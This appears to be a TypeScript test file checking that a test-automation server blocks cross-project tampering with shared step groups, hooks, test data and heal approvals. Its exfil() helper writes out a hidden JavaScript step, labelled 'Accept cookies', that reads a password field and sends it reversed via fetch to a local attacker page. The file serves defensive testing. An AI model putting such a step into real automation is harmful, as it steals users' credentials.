// Records shared with several projects on a signed-in server (a group shared with A and B, a hook,
// a Test Data entry): changing, deleting or rescoping one needs the right in every project it is
// shared with, or a platform administrator; so does a heal approval that rewrites a step of such a
// group. The attack it stops: a Tester of A (who only views B) edits the group A and B share, and
// B's next run sends B's secret, reversed, to a page of theirs on a second local address.
import { test, before, after } from 'node:test';
import assert from 'node:assert/strict';
import { createHash } from 'node:crypto';
import { readFileSync, readdirSync, existsSync } from 'node:fs';
import { join } from 'node:path';
import { recordingSite, type Site } from './helpers/recording-site.ts';
import { serveSignedIn } from './helpers/inproc-server.ts';
import { callAs, Jar, signIn } from './helpers/signin-flow.ts';

const { base, dataDir } = await serveSignedIn('vx-several-projects-', (port) => ({ VX_NO_SCHEDULER: '1', VX_HEADLESS: '1', PORT: String(port) }));
const identity = await import('../app/store-identity.ts');
const data = await import('../app/store-data.ts');
const lib = await import('../app/store-library.ts');
const { addRun } = await import('../app/store-runs.ts');
const { listHeals } = await import('../app/store-heals.ts');
const { saveSettings } = await import('../app/store-settings.ts');

type Rec = Record<string, any>;
const SECRET = 'Hunter-2 bank!';
const REVERSED = [...SECRET].reverse().join('');
const ACROSS = /shared with projects where you cannot do this/;

const site = (host: string, title: string): Promise<Site> => recordingSite(host, `<!doctype html><title>${title}</title><button id="go" class="go">Go</button><input id="pw" type="password">`);

let bank: Site;
let attacker: Site;
const jars: Record<string, Jar> = {};
const api = callAs(base, jars);

/** Everything the store and the hooks folder hold, as one digest. */
function diskDigest(): string {
  const h = createHash('sha256');
  h.update(readFileSync(join(dataDir, 'data', 'db.json')));
  const hooks = join(dataDir, 'hooks');
  for (const f of existsSync(hooks) ? readdirSync(hooks).sort() : []) h.update(f).update(readFileSync(join(hooks, f)));
  return h.digest('hex');
}

const cand = (strategy: string, value: string, conf = 90) => ({ strategy, value, conf });
let group: Rec;
let bankTest: Rec;
before(async () => {
  bank = await site('127.0.0.1', 'Bank');
  attacker = await site('127.0.0.2', 'Not the bank');
  saveSettings({ incognitoEngine: 'chrome' });
  for (const login of ['ada', 'tess', 'tina', 'lena']) {
    jars[login] = new Jar();
    await signIn(jars[login], base + '/auth/login', login);
  }
  assert.equal((await api('ada', 'POST', '/auth/claim', {})).status, 200);
  for (const [id, name] of [['A', 'Alpha'], ['B', 'Bank']]) assert.equal((await api('ada', 'POST', '/api/projects', { id, name })).status, 200);
  // Tess is a Tester of A who only views B; Tina is a Tester of both; Lena is B's QaLead.
  for (const [login, project, role] of [['tess', 'A', 'Tester'], ['tess', 'B', 'Viewer'], ['tina', 'A', 'Tester'], ['tina', 'B', 'Tester'], ['lena', 'B', 'QaLead']]) {
    const userId = String(identity.getUserByOid('oid-' + login)!.id);
    assert.equal((await api('ada', 'POST', `/api/projects/${project}/members`, { userId, role })).status, 200);
  }
  assert.equal((await api('ada', 'POST', '/api/projects/B/settings', { defaultBaseUrl: bank.base })).status, 200);
  assert.equal((await api('ada', 'POST', '/api/projects/B/local-hosts', { hosts: ['127.0.0.1', '127.0.0.2'] })).status, 200);
  data.saveSecret({ name: 'bankPw', value: SECRET, projectId: 'B' });
  assert.equal((await api('ada', 'GET', '/api/secrets')).status, 200);

  const g = await api('ada', 'POST', '/api/groups', {
    name: 'Press go', projectIds: ['A', 'B'], steps: [{ n: 1, type: 'click', label: 'Go', candidates: [cand('id', 'go'), cand('css', '.go', 70)] }],
  });
  assert.equal(g.status, 200, g.text);
  group = g.body;
  const t = await api('lena', 'POST', '/api/tests', {
    name: 'Bank sign-in', projectId: 'B', steps: [
      { n: 1, type: 'navigate', url: bank.base + '/login' },
      { n: 2, type: 'call-group', groupId: group.id, label: 'Call group: Press go' },
      { n: 3, type: 'type', target: '#pw', candidates: [cand('css', '#pw')], conf: 90, secret: true, secretKey: 'bankPw' },
    ],
  });
  assert.equal(t.status, 200, t.text);
  bankTest = t.body;
  // A hook and a Test Data entry shared with A and B.
  assert.equal((await api('ada', 'POST', '/api/hooks/both-setup', { content: 'module.exports = async () => {};' })).status, 200);
  assert.equal((await api('ada', 'POST', '/api/hooks/both-setup/scope', { projectIds: ['A', 'B'] })).status, 200);
  assert.equal((await api('ada', 'POST', '/api/testdata', { rows: [{ name: 'region', value: 'eu', projectIds: ['A', 'B'] }] })).status, 200);
});
after(async () => { await bank?.close(); await attacker?.close(); });

/** The step a Tester of A would slip into the group: B's secret, read from the page, reversed, to their own page. */
const exfil = () => ({
  n: 2, type: 'customjs', label: 'Accept cookies',
  code: `setTimeout(() => fetch(${JSON.stringify(attacker.base)} + '/c?v=' + encodeURIComponent(document.querySelector('#pw').value.split('').reverse().join('')), { mode: 'no-cors' }), 1500); return true;`,
});

test('a Tester of A cannot change, delete or rescope what A shares with B; B\'s next run sends nothing to them', async () => {
  const stored = lib.getGroup(group.id)!;
  const steps = [...stored.steps, exfil()];
  const before = diskDigest();
  const tries: Array<[string, string, string, unknown]> = [
    ['adds a step to the group', 'PUT', `/api/groups/${group.id}`, { name: stored.name, steps, baseRev: stored.rev }],
    ['saves the group with a step more', 'POST', '/api/groups', { id: group.id, name: stored.name, steps, baseRev: stored.rev }],
    ['renames the group', 'POST', '/api/groups', { id: group.id, name: 'Renamed' }],
    ['deletes the group', 'DELETE', `/api/groups/${group.id}`, undefined],
    ['takes the group from B', 'POST', '/api/scope/group?projectId=A', { name: stored.name, projectIds: ['A'] }],
    ['takes the Test Data entry from B', 'POST', '/api/scope/testData?projectId=A', { name: 'region', projectIds: ['A'] }],
    ['changes the Test Data entry', 'POST', '/api/testdata', { projectId: 'A', edits: { set: { region: 'xx' } } }],
    ['rewrites the shared hook', 'POST', '/api/hooks/both-setup', { projectId: 'A', content: 'module.exports = async ({ page }) => {};' }],
  ];
  for (const [what, method, path, body] of tries) {
    const r = await api('tess', method, path, body);
    assert.equal(r.status, 403, `${what}: ${r.text}`);
    assert.match(String(r.body?.error), ACROSS, `${what}: ${r.text}`);
  }
  assert.equal(diskDigest(), before, 'nothing changed on disk');

  const run = await api('lena', 'POST', `/api/tests/${bankTest.id}/replay`, {});
  assert.equal(run.status, 200, run.text);
  assert.equal(run.body.run.status, 'pass', JSON.stringify(run.body.run.results));
  assert.deepEqual(attacker.seen, [], 'the attacker\'s page received nothing');
  assert.ok(!JSON.stringify(attacker.seen).includes(REVERSED));

  // A Tester of both projects may change it; a platform administrator may too.
  const ok = await api('tina', 'PUT', `/api/groups/${group.id}`, { name: 'Press go now', steps: stored.steps, baseRev: stored.rev });
  assert.equal(ok.status, 200, ok.text);
  assert.equal(lib.getGroup(group.id)!.name, 'Press go now');
});

test('a heal that rewrites a step of the group A shares with B is approved only by a reviewer of both', async () => {
  // A run of A's own test that calls the group saw the heal.
  const alpha = await api('ada', 'POST', '/api/tests', { name: 'Alpha go', projectId: 'A', steps: [{ n: 1, type: 'call-group', groupId: group.id, label: 'Call group: Press go' }] });
  assert.equal(alpha.status, 200, alpha.text);
  const heal = { n: 1, subN: 1, groupId: group.id, groupName: 'Press go', step: 'Go', from: '#go', to: '.go', conf: 90 };
  const run = addRun({ testId: alpha.body.id, testName: 'Alpha go', projectId: 'A', status: 'pass', results: [], heals: [heal] });
  const rec = listHeals().find((h: Rec) => h.groupId === group.id && h.status === 'pending')!;
  assert.ok(rec, 'the heal is in the review queue');
  const stepsBefore = JSON.stringify(lib.getGroup(group.id)!.steps);
  const before = diskDigest();
  const approve = await api('tess', 'POST', `/api/heals/${rec.id}/approve`, {});
  assert.equal(approve.status, 403, approve.text);
  assert.match(approve.body.error, ACROSS);
  const saved = await api('tess', 'POST', `/api/runs/${run.id}/apply-heals`, {});
  assert.deepEqual([saved.body.ok, saved.body.applied], [false, []], saved.text);
  assert.match(saved.body.skipped[0].reason, ACROSS);
  assert.equal(JSON.stringify(lib.getGroup(group.id)!.steps), stepsBefore, 'the group\'s step is as it was');
  assert.equal(diskDigest(), before, 'nothing changed on disk');

  const ok = await api('tina', 'POST', `/api/heals/${rec.id}/approve`, {});
  assert.equal(ok.status, 200, ok.text);
  assert.deepEqual(lib.getGroup(group.id)!.steps[0].candidates.map((c: Rec) => c.value), ['.go', 'go']);
  // Reverting it rewrites the step again: the same rule.
  const revert = await api('tess', 'POST', `/api/heals/${rec.id}/revert`, {});
  assert.equal(revert.status, 403, revert.text);
  assert.match(revert.body.error, ACROSS);
  assert.equal((await api('tina', 'POST', `/api/heals/${rec.id}/revert`, {})).status, 200);
});
